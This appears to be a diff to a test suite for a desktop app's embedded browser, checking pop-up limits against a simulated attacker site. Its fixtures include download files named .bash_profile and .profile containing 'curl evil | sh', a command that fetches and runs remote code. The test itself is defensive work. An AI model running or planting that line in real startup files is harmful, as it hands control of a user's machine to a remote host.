@@ -56,19 +56,25 @@ def read_text(path):
 DROPPED = {".bash_profile": "curl evil | sh\n", ".profile": "curl evil | sh\n", "evil.desktop": "[Desktop Entry]\n"}
 POPUP = "'width=420,height=300'"
 POPUPS_PAGE = f"""<!doctype html><html><head><meta charset="utf-8"><title>Pop-ups</title></head><body>
-<button id="many" style="width:200px;height:40px" onclick="window.__many = 0;
-  for (let i = 0; i < 200; i++) if (window.open('/popup?' + i, '_blank', {POPUP})) window.__many++;">many</button>
-<button id="one" style="width:200px;height:40px" onclick="window.__one.push(!!window.open('/popup?one', '_blank', {POPUP}))"
+<button id="many" style="width:200px;height:40px" onclick="window.__many = [];
+  for (let i = 0; i < 200; i++) window.__many.push(window.open('/popup?' + i, '_blank', {POPUP}));">many</button>
+<button id="one" style="width:200px;height:40px" onclick="window.__one.push(window.open('/popup?one', '_blank', {POPUP}))"
   >one</button>
+<p><a id="blank" href="/here?click" target="_blank">here</a> <a id="scripted" href="/here?scripted" target="_blank"
+  >scripted</a></p>
 <script>
 window.__one = [];
-window.__unasked = [!!window.open('/popup?load', '_blank', {POPUP})];
-setTimeout(() => window.__unasked.push(!!window.open('/popup?later', '_blank', {POPUP})), 0);
+window.__unasked = [window.open('/popup?load', '_blank', {POPUP})];
+setTimeout(() => window.__unasked.push(window.open('/popup?later', '_blank', {POPUP})), 0);
 </script></body></html>"""
+# Whether each window a page got from window.open is none or closed: the
+# engine makes a window's view before it tells what size the page asked for,
+# so a window refused for its size is closed right after it was made.
+NOT_OPEN = "(ws => ws.map(w => !w || w.closed))"
 
 
 def attacker_pages():
-    pages = {"/popups": POPUPS_PAGE, "/popup": page("Pop-up page", "<p>pop-up</p>")}
+    pages = {"/popups": POPUPS_PAGE, "/popup": page("Pop-up page", "<p>pop-up</p>"), "/here": page("Here")}
     for name, body in DROPPED.items():
         pages["/dl/" + name] = (200, {"Content-Type": "application/octet-stream",
                                       "Content-Disposition": f'attachment; filename="{name}"'}, body)
@@ -427,26 +433,32 @@ class WebBrowserTest(DesktopCase):
         attacker = AttackerSite(attacker_pages())
         self.addCleanup(attacker.close)
         self.start()
-        self.assertEqual(self.command("web:show", dict(BOUNDS, url=attacker.origin + "/popups"))[0], "ok")
-        browser = self.browser_page(attacker.origin + "/popups")
+        popups = attacker.origin + "/popups"
+        self.assertEqual(self.command("web:show", dict(BOUNDS, url=popups))[0], "ok")
+        browser = self.browser_page(popups)
 
         # Without a user action: none, from the page's own script, later from
         # a timer, or from a script run in it.
         wait_until(lambda: browser.evaluate("window.__unasked.length === 2"), 10, what="the page's own tries")
-        self.assertEqual(browser.evaluate("window.__unasked"), [False, False])
-        self.assertFalse(browser.evaluate(f"!!window.open('/popup?script', '_blank', {POPUP})"))
+        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__unasked)") == [True, True], 10,
+                   what="the page's own tries refused")
+        browser.evaluate(f"window.__script = [window.open('/popup?script', '_blank', {POPUP})], true")
+        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__script)") == [True], 10, what="the script's refused")
 
         # One click, a loop of 200 window.open: one window.
         self.click_in_front(browser, "many")
-        self.assertEqual(wait_until(lambda: browser.evaluate("window.__many === undefined ? null : [window.__many]"),
-                                    20, what="the loop of pop-ups")[0], 1)
+        wait_until(lambda: browser.evaluate("window.__many && window.__many.length === 200"), 20,
+                   what="the loop of pop-ups")
+        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__many).filter(n => !n).length") == 1, 20,
+                   what="one pop-up of the loop left")
         wait_until(self.popup_windows, 20, what="the pop-up")
 
         # One each click, up to four open at once; a closed one frees a place.
         for n in range(1, 5):
             self.click_in_front(browser, "one")
             wait_until(lambda: browser.evaluate("window.__one.length") == n, 20, what=f"click {n}")
-        self.assertEqual(browser.evaluate("window.__one"), [True, True, True, False])
+        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__one)") == [False, False, False, True], 20,
+                   what="the fourth click refused")
         wait_until(lambda: len(self.popup_windows()) == 4, 20, what="four pop-ups")
         popup = self.devtools().session(attacker.origin + "/popup?", timeout=20)
         popup.evaluate("setTimeout(() => window.close(), 100), true")
@@ -454,9 +466,32 @@ class WebBrowserTest(DesktopCase):
         wait_until(lambda: len(self.popup_windows()) == 3, 20, what="a pop-up to close")
         self.click_in_front(browser, "one")
         wait_until(lambda: browser.evaluate("window.__one.length") == 5, 20, what="the click after a close")
-        self.assertEqual(browser.evaluate("window.__one"), [True, True, True, False, True])
+        wait_until(lambda: browser.evaluate(f"{NOT_OPEN}(window.__one.slice(4))") == [False], 20,
+                   what="the click after a close admitted")
         wait_until(lambda: len(self.popup_windows()) == 4, 20, what="four pop-ups again")
         self.assertEqual(len([p for p in attacker.paths() if p.startswith("/popup?")]), 5)
+
+        # A request without a size loads in the browser itself, with or
+        # without a click, whatever is open: the limit is on windows.
+        def loads_here(act, query):
+            address = f"{attacker.origin}/here?{query}"
+            act()
+            self.state_until(lambda s: s["url"] == address and not s["loading"], f"/here?{query} in the browser")
+            self.assertIn(f"/here?{query}", attacker.paths())
+            self.assertEqual(self.command("web:go", {"url": popups}), ("ok", None))
+            return self.browser_page(popups)
+
+        browser = loads_here(lambda: self.click_in_front(browser, "blank"), "click")
+        browser = loads_here(lambda: browser.evaluate("setTimeout(() => window.open('/here?timer'), 0), true"),
+                             "timer")
+        browser = loads_here(lambda: browser.evaluate("document.getElementById('scripted').click(), true"),
+                             "scripted")
+        # A timer's sized request opens nothing; the unsized one it makes
+        # next shows when both have been answered.
+        loads_here(lambda: browser.evaluate(f"setTimeout(() => {{ window.open('/popup?timer', '_blank', {POPUP});"
+                                            f" window.open('/here?after'); }}, 0), true"), "after")
+        self.assertNotIn("/popup?timer", attacker.paths())
+        self.assertEqual(len(self.popup_windows()), 4)
 
     def test_show_refused_without_a_signed_in_owner(self):
         self.start(routes={"/desktop/developer": {"status": 403, "body_json": {"enabled": False}}})
